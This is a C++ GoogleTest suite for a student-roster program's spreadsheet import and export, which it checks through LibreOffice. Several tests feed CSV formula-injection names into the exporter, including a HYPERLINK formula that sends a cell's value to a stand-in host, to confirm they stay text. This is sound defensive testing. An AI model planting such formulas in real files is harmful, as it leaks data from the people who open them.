// The roster through a real spreadsheet program: LibreOffice headless opens
// what the program writes and saves it as a teacher would, and what it saves
// comes back byte for byte. No formula is ever smuggled in.

#include <gtest/gtest.h>

#include <cstdlib>
#include <fstream>
#include <filesystem>
#include <string>
#include <vector>

#include "charset/charset_converter.h"
#include "common/shell_quoted.h"
#include "e2e/office_makers.h"
#include "e2e/program_run.h"
#include "roster/student_list.h"
#include "spreadsheet/export/csv_export.h"

namespace qingwu::test {
namespace {

namespace fs = std::filesystem;

bool have(const char* command) {
  return std::system((std::string("command -v ") + command + " >/dev/null 2>&1").c_str()) == 0;
}

RunOptions task(std::vector<std::string> args) {
  RunOptions options;
  options.password = std::nullopt;
  options.args = std::move(args);
  return options;
}

class Office : public testing::Test {
 protected:
  void SetUp() override {
    if (!have("soffice")) GTEST_SKIP() << "LibreOffice (libreoffice-calc-nogui) is not installed";
    if (!have("unzip")) GTEST_SKIP() << "unzip is not installed";
  }

  // LibreOffice converts `file` in the directory to `filter`; the result's path.
  std::string convert(const std::string& file, const std::string& filter, const std::string& ending,
                      const std::string& inputFilter = "") {
    const Made made = libreOfficeConverted(dir.path(), file, filter, ending, inputFilter);
    EXPECT_TRUE(made) << made.reason;
    return made.path;
  }

  // A member of the workbook (a zip file) as text.
  std::string member(const std::string& workbook, const std::string& name) {
    const std::string out = dir.path() + "/member.xml";
    const std::string command =
        "unzip -p " + shellQuoted(workbook) + " " + shellQuoted(name) + " > " + shellQuoted(out);
    EXPECT_EQ(std::system(command.c_str()), 0) << command;
    return readFile(out);
  }

  // `file` imported as `name` into a directory of its own whose roster is
  // `roster` (none when not given), with `more` arguments: what the import
  // said, and the roster afterwards.
  struct Imported {
    RunResult said;
    std::optional<std::string> roster;
  };
  Imported imported(const std::string& file, const std::string& name,
                    const std::optional<std::string>& roster = std::nullopt,
                    const std::vector<std::string>& more = {}) {
    WorkDir other;
    fs::copy_file(file, other.path() + "/" + name);
    if (roster) other.writeRoster(*roster);
    std::vector<std::string> args = {"--import", name};
    args.insert(args.end(), more.begin(), more.end());
    const RunResult said = runProgram(other, "", task(args));
    return {said, other.roster()};
  }

  void expectImportedBack(const std::string& csv, const std::string& roster) {
    const Imported back = imported(csv, "back.csv", "", {"--replace"});
    EXPECT_EQ(back.said.status, 0) << back.said.err;
    EXPECT_TRUE(back.roster == roster) << "byte for byte:\n" << back.roster.value_or("(none)");
  }

  WorkDir dir;
};

const std::string kRoster =
    "张三\t12\t男\t3\t20050917\n\n李四\t-7\t女\t2\t123\n\n欧阳明日\t3003\t女\t12\t20041231\n\n";

TEST_F(Office, WorkbookForPrintingComesBackByteForByte) {
  dir.writeRoster(kRoster);
  const RunResult exported = runProgram(dir, "", task({"--export", "r.XLSX"}));
  ASSERT_EQ(exported.status, 0) << exported.err;
  EXPECT_EQ(exported.err, "已导出3条记录\n");
  const std::string workbook = dir.path() + "/r.XLSX";

  const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
  EXPECT_NE(sheet.find("<c r=\"A2\" t=\"s\">"), std::string::npos) << "a name is a string cell";
  EXPECT_NE(sheet.find("<c r=\"B3\"><v>-7</v></c>"), std::string::npos) << "a number cell";
  EXPECT_NE(sheet.find("<c r=\"E2\" s=\"2\"><v>38612</v></c>"), std::string::npos) << "a date cell";
  EXPECT_NE(sheet.find("<c r=\"E3\"><v>123</v></c>"), std::string::npos) << "no date: a number";
  EXPECT_NE(sheet.find("state=\"frozen\""), std::string::npos) << "the header row is frozen";
  EXPECT_NE(sheet.find("<autoFilter ref=\"A1:E4\"/>"), std::string::npos);
  EXPECT_NE(sheet.find("paperSize=\"9\""), std::string::npos) << "A4";
  EXPECT_NE(sheet.find("fitToHeight=\"0\""), std::string::npos) << "one page wide";
  EXPECT_NE(sheet.find("&amp;P"), std::string::npos) << "page numbers in the footer";
  EXPECT_EQ(sheet.find("<f>"), std::string::npos) << "no formula";
  EXPECT_NE(member(workbook, "xl/workbook.xml").find("_xlnm.Print_Titles"), std::string::npos)
      << "the header row on every page";
  EXPECT_NE(member(workbook, "xl/styles.xml").find("formatCode=\"yyyy-mm-dd\""), std::string::npos);
  EXPECT_NE(member(workbook, "xl/workbook.xml").find("name=\"\xE5\x90\x8D\xE5\x86\x8C\""),
            std::string::npos)
      << "one sheet 名册";

  expectImportedBack(convert("r.XLSX", "csv:Text - txt - csv (StarCalc):44,34,76,1", "csv"), kRoster);
}

TEST_F(Office, NamesThatLookLikeFormulasNeverBecomeFormulas) {
  const std::string roster =
      "=2+3\t1\t男\t1\t1\n\n+1\t2\t-x\t1\t1\n\n@SUM(A1)\t3\t女\t1\t1\n\n'q\t4\t女\t1\t1\n\n"
      "=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")\t5\t女\t1\t1\n\n";
  dir.writeRoster(roster);
  ASSERT_EQ(runProgram(dir, "", task({"--export", "r.csv"})).status, 0);
  const std::string workbook = convert("r.csv", "xlsx", "xlsx");
  const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
  EXPECT_EQ(sheet.find("<f"), std::string::npos) << "LibreOffice made no formula of it:\n" << sheet;
  expectImportedBack(dir.path() + "/r.csv", roster);
}

// Names from anywhere, the add dialog's Ctrl-Space (a NUL) among them,
// written to CSV as the export writes them: LibreOffice makes no formula of
// any. A blank, a tab or CR cannot start a name of the roster file (they
// separate its fields), so the list is made here. The names are GBK, as
// the roster keeps them (this file's literals are GBK).
const std::string kHyperlink = "=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")";
const std::vector<std::string> kFormulaLikeNames = {
    std::string(1, '\0') + kHyperlink, "\x1B" + kHyperlink, std::string("\0\x1B@SUM(1)", 10),
    " =1+1", "\t=1+1", "\r=1+1", "=1+1", "+1", "-1", "@SUM(1)", "＝1+1",
};

// The opening tags of the cells of column A below the header, in order.
std::vector<std::string> nameCells(const std::string& sheet) {
  std::vector<std::string> cells;
  for (size_t row = 2;; ++row) {
    const size_t at = sheet.find("<c r=\"A" + std::to_string(row) + "\"");
    if (at == std::string::npos) return cells;
    cells.push_back(sheet.substr(at, sheet.find('>', at) + 1 - at));
  }
}

TEST_F(Office, NoCharacterInFrontOfAFormulaMakesItOne) {
  StudentList list;
  Student* tail = list.head();
  int32_t number = 0;
  for (const std::string& name : kFormulaLikeNames) {
    tail = list.linkAfter(tail, Student(name, ++number, "M", 1, 1));
  }
  ASSERT_TRUE(exportToFile(list, dir.path() + "/r.csv").status.ok());
  EXPECT_EQ(readFile(dir.path() + "/r.csv").find('\0'), std::string::npos) << "no NUL is passed on";
  const std::string workbook = convert("r.csv", "xlsx", "xlsx");
  const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
  EXPECT_EQ(sheet.find("<f"), std::string::npos) << "LibreOffice made no formula of it:\n" << sheet;
  const std::vector<std::string> cells = nameCells(sheet);
  ASSERT_EQ(cells.size(), kFormulaLikeNames.size()) << "every name has its row:\n" << sheet;
  for (size_t i = 0; i < cells.size(); ++i) {
    EXPECT_NE(cells[i].find("t=\"s\""), std::string::npos)
        << "name " << i + 1 << " is a text cell: " << cells[i];
  }
}

// The check above can fail: the same names written to CSV as they are, with
// no guard, do become formulas (and numbers) in LibreOffice here.
TEST_F(Office, TheSameNamesUnguardedBecomeFormulas) {
  CharsetConverter utf8("UTF-8", "GBK");
  std::string csv = "name,number\r\n";
  int number = 0;
  for (const std::string& name : kFormulaLikeNames) {
    std::string quoted = "\"";
    for (char c : utf8.convertAll(name)) quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
    csv += quoted + "\"," + std::to_string(++number) + "\r\n";
  }
  std::ofstream(dir.path() + "/raw.csv", std::ios::binary) << csv;
  const std::string sheet = member(convert("raw.csv", "xlsx", "xlsx"), "xl/worksheets/sheet1.xml");
  const std::vector<std::string> cells = nameCells(sheet);
  ASSERT_EQ(cells.size(), kFormulaLikeNames.size()) << sheet;
  EXPECT_NE(sheet.find("<f aca=\"false\">HYPERLINK("), std::string::npos) << "after a NUL:\n" << sheet;
  EXPECT_NE(sheet.find("<f aca=\"false\">1+1</f>"), std::string::npos) << sheet;
  EXPECT_NE(cells[7].find("t=\"n\""), std::string::npos) << "+1 as a number: " << cells[7];
}

// An office list made in LibreOffice (a title row, the usual header names,
// an extra 班级 column, blank rows, dates as date cells), saved as a
// workbook, is read directly.
TEST_F(Office, OfficeListsSavedAsWorkbooksAreReadDirectly) {
  std::ofstream(dir.path() + "/list.csv")
      << CharsetConverter("UTF-8", "GBK")
             .convertAll("高一(3)班名单\n\n班级,学生姓名,学籍号,性别,寝室,出生年月\n"
                         "高一(3),张三,12,男,3,2005-09-17\n\n高一(3),李四,7,女,2,2005-09-07\n");
  const std::string expected = "张三\t12\t男\t3\t20050917\n\n李四\t7\t女\t2\t20050907\n\n";
  for (const char* kind : {"xlsx", "ods", "xls"}) {
    const std::string workbook = convert("list.csv", kind, kind, "CSV:44,34,76,1,,,,,,true");
    ASSERT_FALSE(workbook.empty()) << kind;
    const Imported list = imported(workbook, std::string("list.") + kind);
    EXPECT_EQ(list.said.status, 0) << kind << ": " << list.said.err;
    EXPECT_EQ(list.said.out, "已导入2条记录\n") << kind;
    EXPECT_TRUE(list.roster == expected) << kind;
  }
  // The same list saved as "Unicode text": UTF-16 with a byte-order mark,
  // tab-separated, as LibreOffice writes it from the workbook.
  const std::string unicodeText =
      convert("lo/list.xlsx", "txt:Text - txt - csv (StarCalc):9,34,65535", "txt");
  const Imported text = imported(unicodeText, "list.txt");
  EXPECT_EQ(text.said.status, 0) << text.said.err;
  EXPECT_TRUE(text.roster == expected) << "Unicode text";
}

// A formula's error (#DIV/0!) in a column the import does not read, as an
// office's list may hold one, refuses nothing: the list comes in from each
// kind of workbook LibreOffice saves.
TEST_F(Office, AnErrorInAColumnNotImportedRefusesNothing) {
  std::ofstream(dir.path() + "/list.csv")
      << CharsetConverter("UTF-8", "GBK")
             .convertAll("姓名,学号,性别,宿舍号,出生日期,平均分\n张三,12,男,3,20050917,=1/0\n"
                         "李四,7,女,2,20050907,=170/2\n");
  const std::string expected = "张三\t12\t男\t3\t20050917\n\n李四\t7\t女\t2\t20050907\n\n";
  for (const char* kind : {"xlsx", "ods", "xls"}) {
    const std::string workbook = convert("list.csv", kind, kind, "CSV:44,34,76,1");
    ASSERT_FALSE(workbook.empty()) << kind;
    if (std::string(kind) == "xlsx") {
      EXPECT_NE(member(workbook, "xl/worksheets/sheet1.xml").find("t=\"e\""), std::string::npos)
          << "LibreOffice keeps the error as an error cell";
    }
    const Imported list = imported(workbook, std::string("list.") + kind);
    EXPECT_EQ(list.said.err, "读取工作表「list」\n") << kind;
    EXPECT_EQ(list.said.out, "已导入2条记录\n") << kind;
    EXPECT_EQ(list.said.status, 0) << kind;
    EXPECT_TRUE(list.roster == expected) << kind << ": " << list.roster.value_or("(none)");
  }
}

// A class list saved from LibreOffice as CSV in Windows-1252, its default in
// a Western locale: the import says the file is in another character set
// and names --encoding, and the roster is not touched.
TEST_F(Office, ACsvSavedInWindows1252IsSaidToBeInAnotherCharset) {
  std::ofstream(dir.path() + "/list.csv")
      << CharsetConverter("UTF-8", "GBK")
             .convertAll("姓名,学号,性别,宿舍号,出生日期\n张三,12,男,3,20050917\n李四,7,女,2,20050907\n");
  ASSERT_FALSE(convert("list.csv", "ods", "ods", "CSV:44,34,76,1").empty());
  const std::string western = convert("lo/list.ods", "csv:Text - txt - csv (StarCalc):44,34,1", "csv");
  ASSERT_NE(readFile(western).find("??"), std::string::npos) << readFile(western);
  const Imported list = imported(western, "list.csv", "张三\t12\t男\t3\t20050917\n\n");
  EXPECT_EQ(list.said.err, "文件可能不是 UTF-8 或 GBK 编码的（像是以 Windows-1252 等西文编码另存的，这样存的中文都成了问号）：请另存为 UTF-8 或 GBK 的 CSV，或用 --encoding 指明它的编码（utf-8、gbk 或 utf-16）\n");
  EXPECT_EQ(list.said.status, 1);
  EXPECT_TRUE(list.roster == "张三\t12\t男\t3\t20050917\n\n");
}

TEST(Workbooks, ABinaryFileIsNoSpreadsheet) {
  WorkDir dir;
  dir.writeRoster("");
  std::string bytes;
  uint64_t seed = 7;
  for (int i = 0; i < 4096; ++i) {
    seed = seed * 6364136223846793005ull + 1442695040888963407ull;
    bytes += static_cast<char>(seed >> 56);
  }
  for (const std::string& file : {bytes, std::string("PK\x03\x04") + bytes,
                                  std::string("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8) + bytes}) {
    std::ofstream(dir.path() + "/f.bin", std::ios::binary) << file;
    const RunResult result = runProgram(dir, "", task({"--import", "f.bin"}));
    EXPECT_EQ(result.err, "不是能读的表格文件（CSV、制表符分隔的文本、.xlsx、.ods 或 .xls）\n");
    EXPECT_EQ(result.out, "");
    EXPECT_EQ(result.status, 1);
    EXPECT_EQ(dir.roster(), "");
  }
}

}  // namespace
}  // namespace qingwu::test
